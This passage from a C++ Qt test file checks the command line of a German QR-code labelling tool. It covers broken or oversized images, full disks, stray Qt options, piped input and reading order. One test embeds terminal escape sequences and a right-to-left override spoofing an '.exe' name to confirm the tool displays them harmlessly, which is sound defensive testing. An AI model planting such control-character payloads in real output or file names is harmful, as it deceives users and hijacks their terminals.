        {"weiss.jpg", encoded(white, "JPG"), "kein QR-Code"},
        {"leer.png", QByteArray(), "ist leer"},
        {"halb.png", good.left(good.size() / 2), ""},
        {"riesig2.png", apptest::PngHeaderOnly(20000, 20000), "zu groß"},
        {"tiefer.png", apptest::PngHeaderOnly(8192, 4097, 16, 6), "zu groß"},
        {"streifen.png", encoded(strip), "kein QR-Code"},
        {"rauschen.png", noise, "kein lesbares Bild"},
    };
    Write(QStringLiteral("gut.png"), good);
    // The good code comes first and last with the hostile pictures between, so reading must go on
    // after each failure.
    QStringList arguments{QStringLiteral("--lesen"), QStringLiteral("gut.png")};
    for (const auto& picture : hostile) {
        Write(QString::fromLatin1(picture.Name), picture.Bytes);
        arguments << QString::fromLatin1(picture.Name);
    }
    arguments << QStringLiteral("gut.png");

    const TRun run = Run(arguments, fFolder->path());
    QCOMPARE(run.ExitCode, 3);
    // The model header, then the good code's row twice.
    const QStringList out = run.Out.split(QLatin1Char('\n'));
    // Splitting at each newline gives four parts: the header, two equal rows and the empty part
    // after the final newline.
    QVERIFY2(out.size() == 4 && out[0].startsWith(QStringLiteral("Bezeichnung;")) &&
                 out[1].startsWith(QStringLiteral("A;")) && out[2] == out[1] && out[3].isEmpty(),
             qPrintable(run.Out));
    // libpng itself writes "libpng error: …" to stderr for a cut-off file, past Qt's handlers.
    QStringList lines = run.Err.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    // Lines that libpng writes itself are dropped before counting.
    lines.removeIf([](const QString& line) { return line.startsWith(QStringLiteral("libpng ")); });
    // Exactly one line per hostile picture, in the order they were named.
    QCOMPARE(lines.size(), int(std::size(hostile)));
    for (std::size_t i = 0; i < std::size(hostile); ++i) {
        const QString& line = lines[static_cast<int>(i)];
        QVERIFY2(line.startsWith(QString::fromLatin1(hostile[i].Name) + QStringLiteral(": ")) &&
                     line.contains(QString::fromUtf8(hostile[i].Reason)),
                 qPrintable(line));
    }
}

// stdout redirected onto a full disk (/dev/full answers every write with ENOSPC): the results
// are lost, so the run must say so and fail, not end as done.
void TestKommandozeile::resultsOntoAFullDiskFail() {
    // Each of these three commands only prints.
    for (const QStringList& arguments :
         {QStringList{"--etiketten-liste"}, QStringList{"--version"}, QStringList{"--help"}}) {
        QProcess process;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.remove(QStringLiteral("DISPLAY"));
        process.setProcessEnvironment(environment);
        process.setWorkingDirectory(fFolder->path());
        // Only standard output goes to /dev/full; stderr stays a pipe, so the message can be read.
        process.setStandardOutputFile(QStringLiteral("/dev/full"));
        process.start(QStringLiteral(KVEX_PROGRAM_PATH), arguments);
        QVERIFY(process.waitForFinished(120000));
        const QString err = QString::fromUtf8(process.readAllStandardError());
        // Exit 1, the code for a file problem, together with the no-space reason.
        QVERIFY2(process.exitCode() == 1, qPrintable(err));
        QVERIFY2(err.contains(QStringLiteral("Die Ergebnisse konnten nicht ausgegeben werden: Auf "
                                             "dem Datenträger ist nicht genug Platz frei.")),
                 qPrintable(err));
    }
}

void TestKommandozeile::qtOptionsNeverReachQt_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("errPart");
    // Each row mixes a Qt option into a command run without a display. Exit 2 with the German
    // refusal is expected, not a Qt start-up failure.
    QTest::newRow("a platform without a display")
        << QStringList{"--pruefen", "Modelle ä.csv", "-platform", "xcb"} << 2
        << QStringLiteral("Die Option „-platform“ gilt nur für das Fenster, nicht für einen "
                          "Befehl.");
    QTest::newRow("a style") << QStringList{"--etiketten-liste", "-style=fusion"} << 2
                             << QStringLiteral("„-style“ gilt nur für das Fenster");
    QTest::newRow("a display") << QStringList{"-display", ":99", "--etiketten-liste"} << 2
                               << QStringLiteral("„-display“ gilt nur für das Fenster");
    // The table's name is the command's value; Qt must not read it as its option and take the
    // next argument for a platform.
    QTest::newRow("a table named like Qt's option")
        << QStringList{"--pruefen", "-platform", "--start", "2"} << 1
        << QStringLiteral("Die Tabelle „-platform“ lässt sich nicht lesen (es gibt sie nicht).");
}

// Without any display, as a script on a server runs it: refused in German (or the command
// runs), never Qt's abort.
void TestKommandozeile::qtOptionsNeverReachQt() {
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, errPart);
    const TRun run = Run(arguments, fFolder->path());
    QVERIFY2(run.ExitCode == exitCode,
             qPrintable(QStringLiteral("exit %1: %2").arg(run.ExitCode).arg(run.Err)));
    QVERIFY2(run.Err.contains(errPart), qPrintable(run.Err));
    // Messages from Qt's platform layer and failed display connections must never appear.
    QVERIFY2(!run.Err.contains(QStringLiteral("qt.qpa")) &&
                 !run.Err.contains(QStringLiteral("could not connect")),
             qPrintable(run.Err));
}

// "-" and /dev/stdin: one table or one picture from a pipe, where a file's size says nothing.
void TestKommandozeile::standardInputForTableAndPicture() {
    // "-" reads the table from standard input, which Utf8 gives a byte order mark.
    const TRun table = Run({"--pruefen", "-"}, fFolder->path(), Utf8(kModelle));
    QCOMPARE(table.ExitCode, 3);
    QVERIFY2(table.Err.endsWith(QStringLiteral("4 Zeilen gelesen, 3 bereit, 1 abgelehnt.\n")),
             qPrintable(table.Err));

    const QByteArray picture =
        Encoded(apptest::PictureOf(QStringLiteral("Modell#M1;E1;G2;F0;K;S;BA;N0;")));
    // Both names read the same piped picture, and the output's second line must be the model row
    // starting "A;".
    for (const char* name : {"-", "/dev/stdin"}) {
        const TRun read = Run({"--lesen", QString::fromLatin1(name)}, fFolder->path(), picture);
        QVERIFY2(read.ExitCode == 0, qPrintable(read.Err));
        QVERIFY2(read.Out.startsWith(QStringLiteral("Bezeichnung;")) &&
                     read.Out.section(QLatin1Char('\n'), 1, 1).startsWith(QStringLiteral("A;")),
                 qPrintable(read.Out));
    }
    // With no input at all, exit 3 and a single line naming "-".
    const TRun empty = Run({"--lesen", "-"}, fFolder->path());
    QCOMPARE(empty.ExitCode, 3);
    QCOMPARE(empty.Err, QStringLiteral("-: Die Eingabe ist leer.\n"));
}

// A code's text, a heading and a refused code's field carry escape sequences and a
// right-to-left override: on stderr and on a terminal they are shown, never obeyed; into a pipe
// the rows stay the exact result.
void TestKommandozeile::controlCharactersShownNotObeyed() {
    // Escape sequences, the right-to-left override U+202E and the one-character C1 control U+009B,
    // all in one name.
    const QString steuernd =
        QStringLiteral("Harmlos\x1b[1A\x1b[2K\x1b[31mrot\u202Egnp.exe\u009B2J");
    Write(QStringLiteral("esc.png"),
          Encoded(
              apptest::PictureOf(QStringLiteral("Modell#M1;E1;G2;F0;K;S;B%1;N0;").arg(steuernd))));
    Write(QStringLiteral("abgelehnt.png"),
          Encoded(apptest::PictureOf(QStringLiteral("Modell#M\x1b[2J;E1;G2;F0;K;S;BA;N0;"))));
    // The fourth column is unknown, so its heading, control characters included, goes into the
    // unused-columns line.
    Write(QStringLiteral("kopf.csv"),
          Utf8(QStringLiteral("Bezeichnung;Modell Typen;Motor Typen;\"Neu\x1b[2J\x1b[HAlles "
                              "gut\u202Ealt\"\nASW 28;Segler;Ohne;x\n")));

    const TRun piped = Run({"--lesen", "esc.png", "abgelehnt.png"}, fFolder->path());
    QCOMPARE(piped.ExitCode, 3);
    // Into a pipe, stdout keeps the name exactly, control characters included.
    QVERIFY2(piped.Out.section(QLatin1Char('\n'), 1, 1).startsWith(steuernd + QLatin1Char(';')),
             qPrintable(piped.Out));
    // On stderr, ESC is shown as the visible symbol ␛ inside the refusal.
    QCOMPARE(piped.Err, QStringLiteral("abgelehnt.png: Im Modell-Code ist \"␛[2J\" als "
                                       "Modelltyp keine Zahl.\n"));

    const QByteArray terminal =
        RunOnTerminal({"--lesen", "esc.png", "abgelehnt.png"}, fFolder->path());
    QVERIFY2(terminal.contains(
                 QStringLiteral("Harmlos␛[1A␛[2K␛[31mrot\\u{202E}gnp.exe\\u{009B}2J;").toUtf8()),
             terminal.constData());
    QVERIFY2(terminal.contains("abgelehnt.png: Im Modell-Code ist \"\xE2\x90\x9B[2J\""),
             terminal.constData());

    const TRun heading = Run({"--pruefen", "kopf.csv"}, fFolder->path());
    QVERIFY2(heading.Err.startsWith(
                 QStringLiteral("Nicht verwendet: Neu␛[2J␛[HAlles gut\\u{202E}alt\n")),
             qPrintable(heading.Err));

    // The terminal output and both stderr texts are checked as raw bytes for the control
    // characters above.
    for (const QByteArray& seen : {terminal, piped.Err.toUtf8(), heading.Err.toUtf8()}) {
        QVERIFY2(!seen.contains('\x1b') && !seen.contains("\xE2\x80\xAE") &&
                     !seen.contains("\xC2\x9B"),
                 seen.constData());
    }
}

// Codes of a printed or photographed sheet are seldom exactly level: a code a few pixels lower
// (or higher) than its neighbour still belongs to its row, and rows read from the left.
void TestKommandozeile::readingOrderHoldsForUnevenRows() {
    const QStringList names{"Eins", "Zwei", "Drei", "Vier"};
    // Codes 200 pixels wide on a 260-pixel grid, leaving 60 pixels between neighbours.
    constexpr int kSide = 200;
    constexpr int kPitch = 260;
    QStringList arguments{QStringLiteral("--lesen")};
    QString expected = QString::fromStdU16String(TabellenKopf(TPayloadArt::paModell)) + '\n';
    // The code moved, and by how many pixels down (negative: up).
    const std::pair<int, int> shifts[] = {{0, 6},  {1, 6},  {2, 6}, {3, 6},
                                          {0, -6}, {1, -9}, {3, 11}};
    // Seven sheets, each with one code moved: each code 6 pixels down in turn, then codes 0, 1 and
    // 3 by -6, -9 and 11.
    for (const auto& [moved, by] : shifts) {
        // 560 × 580 pixels: codes at x 20 or 280 and y 30 or 290, in two rows of two.
        QImage sheet(2 * kPitch + 40, 2 * kPitch + 60, QImage::Format_RGB32);
        sheet.fill(Qt::white);
        QPainter painter(&sheet);
        for (int i = 0; i < 4; ++i) {
            // Model codes named Eins and Zwei on top, Drei and Vier below.
            const QImage code = apptest::PictureOf(
                QStringLiteral("Modell#M1;E1;G2;F0;K;S;B%1;N0;").arg(names[i]), kSide);
            const int x = 20 + (i % 2) * kPitch;
            const int y = 30 + (i / 2) * kPitch + (i == moved ? by : 0);
            painter.drawImage(x, y, code);
        }
        painter.end();
        // Named by the moved code and its shift, for example schief-06.png or schief-1-9.png.
        const QString file = QStringLiteral("schief-%1%2.png").arg(moved).arg(by);
        Write(file, Encoded(sheet));
        arguments << file;
        // Every sheet must read as Eins, Zwei, Drei, Vier: top row first, each row from the left.
        for (const QString& name : names) {
            expected += name + QStringLiteral(";Segler;");
        }
    }
    const TRun run = Run(arguments, fFolder->path());
    QCOMPARE(run.ExitCode, 0);
    QStringList order;
    // The header is dropped, and each row is cut to its first two fields, name and model type,
    // plus the separator.
    for (const QString& line : run.Out.split(QLatin1Char('\n'), Qt::SkipEmptyParts).mid(1)) {
        order << line.section(QLatin1Char(';'), 0, 1) + QLatin1Char(';');
    }
    QCOMPARE(QString::fromStdU16String(TabellenKopf(TPayloadArt::paModell)) + '\n' +
                 order.join(QString()),
             expected);
}

// A folder on a full file system (a small tmpfs, filled; mounting needs root, else the test is
// skipped): the first file that cannot be written stops the run and is named once, not once for
// every row.
void TestKommandozeile::filesOntoAFullDiskStopAtTheFirst() {
    const QString disk = fFolder->filePath(QStringLiteral("voll"));
    // Made before mounting, in the folder the tmpfs then covers, and made again after mounting
    // because the mount hides it.
    QVERIFY(QDir().mkpath(disk + QStringLiteral("/codes")));
    if (::mount("tmpfs", QFile::encodeName(disk).constData(), "tmpfs", MS_NOSUID | MS_NODEV,
                "size=64k,mode=0755") != 0) {
        if (qEnvironmentVariable("CI") == QLatin1String("true")) {
            QFAIL("cannot mount a tmpfs; mounting needs root");
        }
        QSKIP("cannot mount a tmpfs; mounting needs root");
    }
    // The guard unmounts even when a check below returns early.
    const auto unmount =
        qScopeGuard([&disk] { ::umount2(QFile::encodeName(disk).constData(), MNT_DETACH); });
    QVERIFY(QDir().mkpath(disk + QStringLiteral("/codes")));
    {
        QFile filler(disk + QStringLiteral("/fuellung"));
        QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
        const QByteArray block(4096, 'x');
        while (filler.write(block) == block.size()) {
        }
    }
    QString table = QStringLiteral("Bezeichnung;Modell Typen;Motor Typen\n");
    // 40 rows, so a run that kept going would report many lines instead of one.
    for (int i = 1; i <= 40; ++i) {
        table += QStringLiteral("Modell %1;Segler;Ohne\n").arg(i);
    }
    Write(QStringLiteral("viele.csv"), Utf8(table));
    const TRun run =
        Run({"--dateien", "viele.csv", "-o", disk + QStringLiteral("/codes")}, fFolder->path());
    // Exit 1 for the file problem, and one stderr line naming the first file, Modell 1.png, with
    // the reason.
    QCOMPARE(run.ExitCode, 1);
    QVERIFY2(run.Err.count(QLatin1Char('\n')) == 1 &&
                 run.Err.contains(QStringLiteral("Modell 1.png")) &&
                 run.Err.contains(QStringLiteral("nicht genug Platz")),
             qPrintable(run.Err));
    // No file, not even a partial one, stays in the output folder.
    QCOMPARE(QDir(disk + QStringLiteral("/codes")).entryList(QDir::Files | QDir::Hidden),
             QStringList());
}

// QTEST_MAIN and the .moc include, as in the other test files.
QTEST_MAIN(TestKommandozeile)
#include "tst_Kommandozeile.moc"
